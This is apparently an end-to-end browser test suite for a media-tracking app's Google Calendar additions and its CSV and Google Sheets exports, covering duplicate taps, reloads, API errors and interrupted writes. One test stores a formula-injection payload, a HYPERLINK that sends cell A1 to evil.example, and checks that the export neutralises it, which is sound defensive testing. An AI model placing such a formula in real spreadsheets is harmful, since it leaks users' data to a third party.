// The library going out of the app where one screen's tests cannot see: a calendar event added twice
// (a lost answer, a double tap, a reload, a second device), a release that moved, Google refusing; a
// CSV of hostile text read back as a spreadsheet program would; a spreadsheet export cut short or
// overtaken by an edit, or cut by a reload and taken up again. Only taps, clicks and keys in Chromium; what is kept is read from the fakes.
import { mkdirSync, readFileSync } from 'node:fs';
import * as path from 'node:path';
import Papa from 'papaparse';
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { repoRoot } from '../harness';
import {
  addTitle,
  back,
  DAY_MS,
  type Device,
  type JourneyApp,
  localDay,
  menu,
  openApp,
  openTitle,
  PHONE,
  rate,
  realErrors,
  SAMPLE_ACCOUNT,
  shell,
  signedInDevice,
  tab,
  withJourneyApp,
} from './journey-app';

const WIDE = { width: 1280, height: 800 };
const COMING = 'The Quiet Meridian: Return';
/** A catalog title with every kind of text a CSV writer gets wrong. */
const HOSTILE_TITLE = '@Windfall, "Season" עונה 🍂';
const HOSTILE_NOTE = '=HYPERLINK("http://evil.example/?"&A1,"open")\nsecond line, with "quotes"';

let app: JourneyApp;
let releaseDay = '';
const shots = path.join(repoRoot, '.tmp', 'screens', 'exports-seams');

withJourneyApp((started) => {
  app = started;
  releaseDay = localDay(new Date(Date.now() + 21 * DAY_MS));
  const titles = app.catalog.catalog.titles;
  titles.find((t) => t.title === COMING)!.date = releaseDay;
  titles.find((t) => t.title === 'Windfall Season')!.title = HOSTILE_TITLE;
  mkdirSync(shots, { recursive: true });
});

/** The browser's own line for a refused request; what the app makes of it is checked on the screen. */
const appErrors = (d: Device) => realErrors(d.errors);

/** The account's calendar events, deleted ones left out. */
const liveEvents = () => app.apis.calendar.events(SAMPLE_ACCOUNT.email).filter((e) => e.status !== 'cancelled');

/** Opens the Coming Soon card's actions. */
async function comingActions(page: Page, touch: boolean) {
  await tab(page, 'Home');
  const card = page.getByRole('list', { name: 'Coming Soon' }).getByRole('button', { name: COMING });
  await (touch ? card.tap() : card.click());
  const actions = page.getByRole('dialog', { name: COMING });
  await actions.waitFor();
  return actions.getByRole('button', { name: 'Add to Calendar' });
}

/** Taps "Add to Calendar"; walks the consent popup when the app asks for calendar access. */
async function addToCalendar(page: Page, options: { touch?: boolean; expectPrompt?: boolean } = {}) {
  const button = await comingActions(page, options.touch ?? false);
  const tap = () => (options.touch ? button.tap() : button.click());
  if (!options.expectPrompt) return tap();
  const [popup] = await Promise.all([page.waitForEvent('popup'), tap()]);
  const allow = popup.getByRole('button', { name: 'Allow' });
  await Promise.race([
    allow.click({ timeout: 30_000 }),
    popup.waitForEvent('close', { timeout: 30_000 }),
  ]).catch((e: unknown) => {
    if (!popup.isClosed()) throw e;
  });
}

/** The account's spreadsheets, in the order made. */
const spreadsheets = () => [...app.apis.sheets.spreadsheets.values()].filter((s) => s.owner === SAMPLE_ACCOUNT.email);

/** Starts a Google Sheets export from the Reports tab; gives the dialog. */
async function exportToSheets(page: Page) {
  await tab(page, 'Reports');
  await page.getByRole('button', { name: 'Export', exact: true }).click();
  const dialog = page.getByRole('dialog', { name: 'Export' });
  await dialog.getByRole('radio', { name: /Google Sheets/ }).click();
  await dialog.getByRole('button', { name: /^Export \d+ titles?$/ }).click();
  return dialog;
}

/** A screenshot once the dialogs' and messages' transitions have ended. */
async function shot(page: Page, name: string): Promise<void> {
  await page.waitForFunction(() => document.getAnimations().every((a) => a.playState !== 'running'));
  await page.screenshot({ path: path.join(shots, `${name}.png`) });
}

/** The snack bar message, then gone so the next one is the next action's. */
async function said(page: Page, text: string, screenshot?: string): Promise<void> {
  const message = page.getByText(text, { exact: true });
  await message.waitFor({ timeout: 30_000 });
  if (screenshot) {
    await shot(page, screenshot);
    // The message floats clear of the navigation bar it would otherwise hide.
    const bar = await page.getByRole('navigation', { name: 'Main' }).boundingBox();
    const box = await page.locator('.MuiSnackbarContent-root').boundingBox();
    if (bar && box && box.x < bar.x + bar.width && bar.x < box.x + box.width) {
      expect(box.y + box.height).toBeLessThanOrEqual(bar.y);
    }
  }
  await page.keyboard.press('Escape').catch(() => undefined);
}

describe('exports, Calendar and Google at the seams', { timeout: 300_000 }, () => {
  let phone: Device;

  it('a release added again and again, after a lost answer, a double tap and a reload, stays one event', async () => {
    phone = await signedInDevice(app, { touch: true });
    const page = phone.page;
    await addTitle(page, 'Return', COMING, 'Interested');

    // A reload while Google still holds the first insert: the next add's insert makes the event, and
    // the dead page's, landing after it, meets that event's id instead of making a second.
    const google = app.google.fake;
    const isInsert = (r: { method: string; path: string }) =>
      r.method === 'POST' && r.path === '/calendar/v3/calendars/primary/events';
    const sent = () => google.requests.filter(isInsert).length;
    const handled = () => app.apis.calendar.calls.filter((c) => c.call === 'events.insert').length;
    const [sentBefore, handledBefore] = [sent(), handled()];
    google.inject({ match: isInsert, delayMs: 5_000 });
    await addToCalendar(page, { touch: true, expectPrompt: true });
    await expect.poll(sent, { timeout: 30_000 }).toBe(sentBefore + 1);
    await page.reload();
    await shell(page);
    await addToCalendar(page, { touch: true });
    await said(page, 'Added to your calendar');
    await expect.poll(handled, { timeout: 30_000 }).toBe(handledBefore + 2);
    expect(liveEvents()).toHaveLength(1);

    // The insert reaches Google but its answer is lost on the way back, as after a time-out.
    let lost = false;
    await page.route('**/calendar/v3/calendars/primary/events', async (route) => {
      if (route.request().method() !== 'POST' || lost) return route.continue();
      lost = true;
      await route.fetch();
      await route.abort('connectionreset');
    });
    await addToCalendar(page, { touch: true });
    // No answer came: that is the connection's business.
    await said(page, 'Could not add it to your calendar. Check your connection and try again.', 'calendar-failed-phone');
    expect(lost).toBe(true);
    expect(liveEvents()).toHaveLength(1);

    // The retry finds the event by its id and updates it.
    await addToCalendar(page, { touch: true });
    await said(page, 'Added to your calendar', 'calendar-added-phone');
    await page.unroute('**/calendar/v3/calendars/primary/events');
    expect(liveEvents()).toHaveLength(1);

    // Two taps in one moment.
    const button = await comingActions(page, true);
    await button.evaluate((b: HTMLElement) => {
      b.click();
      b.click();
    });
    await said(page, 'Added to your calendar');

    // A reload straight after the tap, the insert perhaps still on its way.
    await addToCalendar(page, { touch: true });
    await page.reload();
    await shell(page);
    await addToCalendar(page, { touch: true, expectPrompt: false });
    await said(page, 'Added to your calendar');

    const events = liveEvents();
    expect(events).toHaveLength(1);
    expect(events[0]).toMatchObject({
      summary: `Release: ${COMING}`,
      start: { date: releaseDay },
      end: { date: localDay(new Date(new Date(`${releaseDay}T12:00:00`).getTime() + DAY_MS)) },
    });
    expect(appErrors(phone)).toEqual([]);
  });

  it('Google refusing or no network: a clear message, the event untouched; a revoked grant is asked for again', async () => {
    const page = phone.page;
    const cases: { fault?: { status: number; reason?: string; domain?: string }; asksAgain: boolean; text: RegExp }[] = [
      { fault: { status: 429 }, asksAgain: false, text: /too many requests right now\. Wait a minute/ },
      { fault: { status: 503 }, asksAgain: false, text: /Google Calendar is not working right now/ },
      {
        fault: { status: 403, reason: 'dailyLimitExceeded', domain: 'usageLimits' },
        asksAgain: false,
        text: /used up its Google Calendar requests for today/,
      },
      {
        fault: { status: 403, reason: 'accessNotConfigured', domain: 'usageLimits' },
        asksAgain: false,
        text: /Google Calendar is switched off for this copy of Tiverly/,
      },
      { fault: { status: 403, reason: 'insufficientPermissions' }, asksAgain: true, text: /^Could not add it to your calendar\./ },
      { fault: { status: 401, reason: 'authError' }, asksAgain: true, text: /^Could not add it to your calendar\./ },
      { asksAgain: false, text: /Check your connection and try again\.$/ },
    ];
    for (const c of cases) {
      const before = JSON.stringify(liveEvents());
      if (c.fault) app.apis.calendar.faults.push({ call: 'events.insert', ...c.fault });
      else await phone.context.setOffline(true);
      await addToCalendar(page, { touch: true });
      const message = page.getByText(/^Could not add it to your calendar\./);
      await message.waitFor({ timeout: 30_000 });
      const shown = await message.textContent();
      expect(shown, JSON.stringify(c)).toMatch(c.text);
      // Only no answer at all sends the user to the connection.
      expect(/connection/.test(shown ?? ''), JSON.stringify(c)).toBe(!c.fault);
      if (!c.fault) await phone.context.setOffline(false);
      expect(app.apis.calendar.faults, JSON.stringify(c)).toEqual([]);
      expect(JSON.stringify(liveEvents()), JSON.stringify(c)).toBe(before);
      // The next tap asks for calendar access only when Google said the grant no longer holds.
      await addToCalendar(page, { touch: true, expectPrompt: c.asksAgain }).catch((e: unknown) => {
        throw new Error(`${JSON.stringify(c)}: ${String(e)}`);
      });
      await said(page, 'Added to your calendar');
    }
    expect(liveEvents()).toHaveLength(1);
    expect(appErrors(phone)).toEqual([]);
  });

  it('a release that moved: the same title added on a second device of the account moves the one event', async () => {
    const moved = localDay(new Date(Date.now() + 28 * DAY_MS));
    app.catalog.catalog.titles.find((t) => t.title === COMING)!.date = moved;
    const wide = await signedInDevice(app, { size: WIDE });
    const page = wide.page;
    await tab(page, 'Home');
    await page.getByRole('list', { name: 'Coming Soon' }).getByRole('button', { name: COMING }).waitFor({ timeout: 45_000 });
    await addToCalendar(page, { expectPrompt: true });
    await said(page, 'Added to your calendar', 'calendar-added-wide');
    const events = liveEvents();
    expect(events).toHaveLength(1);
    expect(events[0].start).toEqual({ date: moved });
    expect(appErrors(wide)).toEqual([]);
  });

  it('a CSV of hostile text: no cell runs as a formula, and commas, quotes, line breaks, RTL and emoji come back whole', async () => {
    const d = await signedInDevice(app, { touch: true, noSavePicker: true });
    const page = d.page;
    await addTitle(page, 'Windfall', HOSTILE_TITLE, 'Read');
    await openTitle(page, /Windfall/);
    await page.getByRole('heading', { level: 1, name: HOSTILE_TITLE }).waitFor();
    await page.getByRole('button', { name: 'Add notes' }).click();
    await page.getByRole('textbox', { name: 'Notes' }).fill(HOSTILE_NOTE);
    await page.getByRole('button', { name: 'Save' }).click();
    await page.getByRole('button', { name: 'Edit notes' }).waitFor();
    await back(page, () =>
      page.getByRole('heading', { level: 1, name: HOSTILE_TITLE }).waitFor({ state: 'detached' }),
    );

    await tab(page, 'Reports');
    await page.getByRole('button', { name: 'Export', exact: true }).click();
    const dialog = page.getByRole('dialog', { name: 'Export' });
    await dialog.waitFor();
    await shot(page, 'export-dialog-phone');
    await page.setViewportSize(WIDE);
    await shot(page, 'export-dialog-wide');
    await page.setViewportSize(PHONE);
    const [download] = await Promise.all([
      page.waitForEvent('download'),
      dialog.getByRole('button', { name: /^Export \d+ titles?$/ }).tap(),
    ]);
    await page.getByText(/^Exported \d+ titles?$/).waitFor();
    const text = readFileSync(await download.path(), 'utf8');
    const parsed = Papa.parse<string[]>(text.slice(1), { newline: '\r\n', skipEmptyLines: true });
    expect(parsed.errors).toEqual([]);
    const [header, ...rows] = parsed.data;
    for (const r of rows) expect(r).toHaveLength(header.length);
    const row = rows.find((r) => r[header.indexOf('Title')].includes('Windfall'))!;
    // The leading apostrophe keeps a spreadsheet program from reading the cell as a formula.
    expect(row[header.indexOf('Title')]).toBe(`'${HOSTILE_TITLE}`);
    expect(row[header.indexOf('Notes')]).toBe(`'${HOSTILE_NOTE}`);
    for (const cell of rows.flat()) expect(cell).not.toMatch(/^[=+\-@]/);

    // The spreadsheet takes the text as it stands: its values are never read as formulas.
    await page.getByRole('button', { name: 'Export', exact: true }).click();
    await dialog.getByRole('radio', { name: /Google Sheets/ }).click();
    await dialog.getByRole('button', { name: /^Export \d+ titles?$/ }).click();
    await dialog.getByRole('status').filter({ hasText: 'Spreadsheet created' }).waitFor({ timeout: 30_000 });
    const sheet = [...app.apis.sheets.spreadsheets.values()].filter((s) => s.owner === SAMPLE_ACCOUNT.email).at(-1)!;
    const [sheetHeader, ...sheetRows] = sheet.sheets[0].cells;
    const sheetRow = sheetRows.find((r) => String(r[sheetHeader.indexOf('Title')]).includes('Windfall'))!;
    expect(sheetRow[sheetHeader.indexOf('Title')]).toBe(HOSTILE_TITLE);
    expect(sheetRow[sheetHeader.indexOf('Notes')]).toBe(HOSTILE_NOTE);
    await page.keyboard.press('Escape');
    await dialog.waitFor({ state: 'detached' });
    expect(appErrors(d)).toEqual([]);
  });

  it('a spreadsheet export is the library of the tap, an edit meanwhile in another tab notwithstanding; a reload mid-way leaves no header and no false success', async () => {
    const d = await signedInDevice(app, { size: WIDE });
    const page = d.page;
    await addTitle(page, 'Harbor Lights', 'Harbor Lights', 'Interested');
    const known = spreadsheets().length;

    // The values write held until the other tab has changed the rating.
    let release!: () => void;
    const held = new Promise<void>((r) => (release = r));
    let reached!: () => void;
    const writing = new Promise<void>((r) => (reached = r));
    await page.route('**/v4/spreadsheets/*/values/**', async (route) => {
      reached();
      await held;
      await route.continue();
    });
    const exportSheets = () => exportToSheets(page);
    let dialog = await exportSheets();
    await writing;
    const other = await openApp(app, d.context);
    app.devices.push({ ...other, context: d.context });
    await shell(other.page);
    await openTitle(other.page, /^Harbor Lights/);
    await rate(other.page, 4);
    release();
    await dialog.getByRole('status').filter({ hasText: 'Spreadsheet created' }).waitFor({ timeout: 30_000 });
    const first = spreadsheets().at(-1)!;
    const [header, ...rows] = first.sheets[0].cells;
    const harbor = rows.find((r) => r[header.indexOf('Title')] === 'Harbor Lights')!;
    expect(harbor[header.indexOf('Star Rating')]).toBe('');
    await page.keyboard.press('Escape');
    await dialog.waitFor({ state: 'detached' });
    await page.unroute('**/v4/spreadsheets/*/values/**');

    // A reload while the values are on their way: the spreadsheet stays, empty, and the app says nothing of success.
    let cut!: () => void;
    const cutting = new Promise<void>((r) => (cut = r));
    await page.route('**/v4/spreadsheets/*/values/**', async () => {
      cut();
      await new Promise(() => undefined);
    });
    dialog = await exportSheets();
    await cutting;
    await page.reload();
    await shell(page);
    await page.unroute('**/v4/spreadsheets/*/values/**');
    const half = spreadsheets().at(-1)!;
    expect(spreadsheets().length).toBe(known + 2);
    expect(half.sheets[0].cells[0] ?? []).toEqual([]);
    expect(await page.getByText('Spreadsheet created').count()).toBe(0);

    // The next export, after the reload, fills that same spreadsheet instead of making another.
    dialog = await exportSheets();
    await dialog.getByRole('status').filter({ hasText: 'Spreadsheet created' }).waitFor({ timeout: 30_000 });
    expect(spreadsheets().length).toBe(known + 2);
    expect(half.sheets[0].cells[0]).toEqual(header);
    const again = half.sheets[0].cells.find((r) => r[header.indexOf('Title')] === 'Harbor Lights')!;
    expect(again[header.indexOf('Star Rating')]).toBe(4);
    expect(await dialog.getByRole('link', { name: 'Open in Google Sheets' }).getAttribute('href')).toBe(half.url);
    await page.keyboard.press('Escape');
    expect(appErrors(d)).toEqual([]);
  });

  it('a reload while Google is still making the spreadsheet: the next export finds that one and fills it', async () => {
    const d = await signedInDevice(app, { touch: true });
    const page = d.page;
    await tab(page, 'Library');
    await expect.poll(() => page.getByRole('list', { name: 'Titles' }).getByRole('button').count(), { timeout: 45_000 }).toBeGreaterThan(0);
    const known = spreadsheets().length;
    const google = app.google.fake;
    const isCreate = (r: { method: string; path: string }) => r.method === 'POST' && r.path === '/v4/spreadsheets';
    const sent = () => google.requests.filter(isCreate).length;
    const before = sent();
    // Google takes the create and answers only after the page has gone.
    google.inject({ match: isCreate, delayMs: 4_000 });
    await exportToSheets(page);
    await expect.poll(sent, { timeout: 30_000 }).toBe(before + 1);
    await page.reload();
    await shell(page);
    await expect.poll(() => spreadsheets().length, { timeout: 30_000 }).toBe(known + 1);
    const made = spreadsheets().at(-1)!;
    expect(made.sheets[0].cells).toEqual([]);
    expect(await page.getByText('Spreadsheet created').count()).toBe(0);

    const dialog = await exportToSheets(page);
    await dialog.getByRole('status').filter({ hasText: 'Spreadsheet created' }).waitFor({ timeout: 30_000 });
    await shot(page, 'sheets-after-reload-phone');
    await page.setViewportSize(WIDE);
    await shot(page, 'sheets-after-reload-wide');
    await page.setViewportSize(PHONE);
    expect(spreadsheets().length).toBe(known + 1);
    expect(sent()).toBe(before + 1);
    const [header, ...rows] = made.sheets[0].cells;
    expect(header[0]).toBe('Type');
    const shown = await dialog.getByText(/^\d+ titles?, in "/).textContent();
    expect(rows).toHaveLength(Number(/^(\d+)/.exec(shown ?? '')?.[1]));
    expect(await dialog.getByRole('link', { name: 'Open in Google Sheets' }).getAttribute('href')).toBe(made.url);
    await page.keyboard.press('Escape');
    await dialog.waitFor({ state: 'detached' });
    expect(appErrors(d)).toEqual([]);
  });

  it('Downloads counts what another tab adds, comes back after a reload, and Back leaves it', async () => {
    const d = await signedInDevice(app, { touch: true });
    const page = d.page;
    const details = page.getByRole('region', { name: 'Title details' });
    const keptTitles = async () => {
      const label = await page
        .getByRole('img', { name: /^Titles kept: / })
        .getAttribute('aria-label', { timeout: 1_000 })
        .catch(() => null);
      return label === null ? 0 : Number(/^Titles kept: ([\d,]+) /.exec(label)?.[1].replace(/,/g, ''));
    };
    // The account's library reaches this device from Drive; then the restorer keeps each title.
    await tab(page, 'Library');
    await expect.poll(() => page.getByRole('list', { name: 'Titles' }).getByRole('button').count(), { timeout: 45_000 }).toBe(3);
    await menu(page, 'Downloads');
    await details.waitFor();
    await expect.poll(keptTitles, { timeout: 45_000 }).toBe(3);
    await shot(page, 'downloads-phone');

    // Another tab of the device adds a title; this tab's Downloads counts it without being reopened.
    const other = await openApp(app, d.context);
    app.devices.push({ ...other, context: d.context });
    await shell(other.page);
    await addTitle(other.page, 'Paper Orchard', 'The Paper Orchard', 'Read');
    await expect.poll(keptTitles, { timeout: 60_000 }).toBe(4);

    // A reload comes back to Downloads itself, its counts taken afresh.
    await page.reload();
    await details.waitFor({ timeout: 45_000 });
    await expect.poll(keptTitles, { timeout: 45_000 }).toBe(4);
    await page.setViewportSize(WIDE);
    await shot(page, 'downloads-wide');
    await page.setViewportSize(PHONE);
    await back(page, () => details.waitFor({ state: 'detached' }));
    await shell(page);
    expect(appErrors(d)).toEqual([]);
    expect(appErrors({ ...other, context: d.context })).toEqual([]);
  });
});
